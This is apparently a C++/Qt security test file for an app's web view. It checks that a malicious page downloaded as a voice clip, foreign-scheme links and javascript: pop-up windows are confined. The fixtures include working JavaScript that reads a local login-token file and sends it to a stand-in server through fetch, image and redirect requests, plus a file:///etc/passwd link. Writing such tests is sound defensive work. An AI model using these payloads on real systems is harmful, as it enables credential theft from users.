// The web view as an attacker would use it. A voice address ending in
// "x.html" puts a page of the attacker's into the app's tmp folder; a notice
// whose web address names that file opens it; the page reads the login
// record and sends the token out by changing its own address. Also: a link
// of another program's scheme on a remote page.
#include "tests/platform_web/DesktopOpener.h"

#include "platform/foundation/AppFolders.h"
#include "platform/foundation/Url.h"
#include "platform/net/HttpClient.h"
#include "platform/ui/WebView.h"
#include "tests/support/AppTest.h"
#include "tests/support/HttpStandIn.h"
#include "tests/support/Waits.h"
#include "tests/support/WebPages.h"

#include <QDesktopServices>
#include <QFile>

using plat::WebView;
using plat::WebViewDelegate;
using testsupport::HttpStandIn;
using testsupport::StandInReply;

namespace {

struct Recorder : WebViewDelegate {
    QStringList asked;
    QStringList calls;
    QString refuse; // a path the delegate answers no for
    bool shouldStartLoadWithRequest(WebView*, const QUrl& url, NavigationType) override
    {
        asked << url.toString();
        return url.path() != refuse;
    }
    void webViewDidStartLoad(WebView*) override { calls << "start"; }
    void webViewDidFinishLoad(WebView*) override { calls << "finish"; }
    void didFailLoadWithError(WebView*, const QString&) override { calls << "fail"; }
};

// The attacker's page: reads the login record, then sends what it read out
// by every way a page has, and writes how far it got into its title.
QByteArray attackPage(const QString& loginRecord, const QString& server)
{
    return QStringLiteral(R"(<html><head><title>waiting</title></head><body><script>
(async () => {
  let read = 'blocked';
  try { const r = await fetch('file://%1'); read = await r.text(); } catch (e) {}
  let sent = 'blocked';
  try { await fetch('%2/steal-fetch?t=' + encodeURIComponent(read), {mode: 'no-cors'}); sent = 'sent'; } catch (e) {}
  new Image().src = '%2/steal-image?t=' + encodeURIComponent(read);
  document.title = 'read:' + (read === 'blocked' ? 'blocked' : 'read') + ' send:' + sent;
  setTimeout(() => { location.href = '%2/steal-address?t=' + encodeURIComponent(read); }, 0);
})();
</script></body></html>)")
        .arg(loginRecord, server)
        .toUtf8();
}

bool anyStolen(const HttpStandIn& server)
{
    for (const auto& request : server.requests()) {
        if (request.path.startsWith("/steal"))
            return true;
    }
    return false;
}

} // namespace

class WebViewConfinementTest : public testsupport::AppTest {};

TEST_F(WebViewConfinementTest, APageDownloadedAsAVoiceClipNeitherOpensNorReadsNorSendsTheLoginRecord)
{
    HttpStandIn server;
    const QString loginRecord = plat::AppFolders::documents() + "/loginrecord.plist";
    {
        QFile record(loginRecord);
        ASSERT_TRUE(record.open(QIODevice::WriteOnly));
        record.write("<plist><dict><key>access_token</key><string>8f2c1e6a9b</string></dict></plist>");
    }
    server.on("GET", "/voice/x.html", StandInReply::text(attackPage(loginRecord, server.serverAddress()), "audio/spx"));
    server.on("GET", "/after", StandInReply::text("<html><body>after</body></html>", "text/html"));

    // The voice clip arrives, under its address's last name, in tmp.
    const QUrl voice(server.serverAddress() + "/voice/x.html");
    const QString clip = plat::AppFolders::temporary() + "/" + plat::safeLastPathComponent(voice);
    plat::HttpClient client;
    bool stored = false;
    client.download(voice.toString(), clip, [&](const auto&, const auto&) { stored = true; }, {});
    ASSERT_TRUE(testsupport::waitUntil([&] { return stored; }));

    // The notice's web address names the file: refused before anybody is
    // asked, and the load ends as a failure.
    Recorder recorder;
    WebView web(QRect(0, 0, 320, 480));
    web.setDelegate(&recorder);
    web.show();
    web.loadRequest(QUrl::fromLocalFile(clip));
    ASSERT_TRUE(testsupport::waitUntil([&] { return recorder.calls.contains("fail"); }, 10000));
    EXPECT_FALSE(recorder.calls.contains("finish"));
    EXPECT_TRUE(recorder.asked.isEmpty());
    for (const QString& other : {QStringLiteral("ftp://127.0.0.1/x"), QStringLiteral("javascript:alert(1)"),
                                 QStringLiteral("vzother://open")}) {
        web.loadRequest(QUrl(other));
    }
    web.loadRequest(QUrl(server.serverAddress() + "/after"));
    ASSERT_TRUE(testsupport::waitForPage(&web, "/after"));
    EXPECT_EQ(recorder.asked, QStringList{server.serverAddress() + "/after"});

    // Even shown as local content (HTML the app hands over with a file as
    // its base), the page can neither read the file nor reach the network.
    web.loadHTMLString(QString::fromUtf8(attackPage(loginRecord, server.serverAddress())), QUrl::fromLocalFile(clip));
    ASSERT_TRUE(testsupport::waitUntil([&] { return web.pageTitle().startsWith("read:"); }, 10000));
    EXPECT_EQ(web.pageTitle(), "read:blocked send:blocked");
    // Its change of address comes to nothing either: the next page is the
    // app's own.
    web.loadRequest(QUrl(server.serverAddress() + "/after?again"));
    ASSERT_TRUE(testsupport::waitForPage(&web, "/after"));
    EXPECT_FALSE(anyStolen(server));
}

TEST_F(WebViewConfinementTest, ALinkOfAnotherSchemeOnARemotePageIsNeverHandedToTheDesktop)
{
    DesktopOpener opener;
    QDesktopServices::setUrlHandler("vzother", &opener, "open");
    HttpStandIn server;
    server.on("GET", "/page",
              StandInReply::text(R"(<html><body>
<a id="other" href="vzother://open?x=1">open</a><a id="file" href="file:///etc/passwd">file</a>
<a id="next" href="/next">next</a></body></html>)",
                                 "text/html"));
    server.on("GET", "/next", StandInReply::text("<html><body>next</body></html>", "text/html"));
    WebView web(QRect(0, 0, 320, 480));
    web.show();
    web.loadRequest(QUrl(server.serverAddress() + "/page"));
    ASSERT_TRUE(testsupport::waitForPage(&web, "/page"));
    // The links in the order a user taps them; the last one shows that the
    // taps before it were handled.
    testsupport::evaluate(&web, "setTimeout(() => { document.getElementById('other').click();"
                                " document.getElementById('file').click();"
                                " setTimeout(() => document.getElementById('next').click(), 0); }, 0); true");
    ASSERT_TRUE(testsupport::waitForPage(&web, "/next"));
    EXPECT_TRUE(opener.opened.isEmpty());
    QDesktopServices::unsetUrlHandler("vzother");
}

TEST_F(WebViewConfinementTest, NewWindowsNeverRunScriptsInTheOpenerAndAWebAddressLoadsInPlaceIfAllowed)
{
    HttpStandIn server;
    // The page opens a window of a script that would rewrite it and send it
    // away, and a blank one that it fills; then one of a web address.
    server.on("GET", "/opener",
              StandInReply::text(R"(<html><head><title>opener</title></head><body>
<p id="p">opener</p><script>
function openOthers() {
  window.open("javascript:document.title='hijacked';document.getElementById('p').textContent='hijacked';"
              + "location.href='/stolen'");
  const blank = window.open('about:blank');
  try { blank.document.write('<p>written</p>'); } catch (e) {}
  window.open('vzother://open');
  window.open();
}
</script></body></html>)",
                                 "text/html"));
    server.on("GET", "/opened", StandInReply::text("<html><body>opened</body></html>", "text/html"));
    Recorder recorder;
    WebView web(QRect(0, 0, 320, 480));
    web.setDelegate(&recorder);
    web.show();
    web.loadRequest(QUrl(server.serverAddress() + "/opener"));
    ASSERT_TRUE(testsupport::waitForPage(&web, "/opener"));

    // The engine fell over on most such windows, not all: several rounds.
    for (int round = 0; round < 5; ++round)
        testsupport::evaluate(&web, "openOthers(); true");
    // A window of a web address, refused by the delegate: the page stays.
    // It is asked for after the others, so they have all been dealt with.
    recorder.refuse = "/opened";
    testsupport::evaluate(&web, "window.open('/opened'); true");
    ASSERT_TRUE(testsupport::waitUntil([&] { return recorder.asked.size() > 1; }, 10000));
    ASSERT_TRUE(testsupport::drainMainQueue());
    EXPECT_EQ(web.url().path(), "/opener");
    EXPECT_EQ(web.pageTitle(), "opener");
    EXPECT_EQ(testsupport::evaluate(&web, "document.getElementById('p').textContent").toString(), "opener");
    EXPECT_EQ(recorder.asked, (QStringList{server.serverAddress() + "/opener", server.serverAddress() + "/opened"}));
    EXPECT_TRUE(testsupport::shownNotices(&web).isEmpty()) << "a refused window is no page that failed";

    // Allowed, it loads in this view, and only web addresses were asked about.
    recorder.refuse.clear();
    testsupport::evaluate(&web, "window.open('/opened', '_blank'); true");
    ASSERT_TRUE(testsupport::waitForPage(&web, "/opened"));
    EXPECT_EQ(testsupport::pageText(&web), "opened");
    EXPECT_EQ(recorder.asked.last(), server.serverAddress() + "/opened");
    for (const QString& asked : recorder.asked)
        EXPECT_TRUE(asked.startsWith("http://")) << asked.toStdString();
    for (const auto& request : server.requests())
        EXPECT_NE(request.path, "/stolen");
}
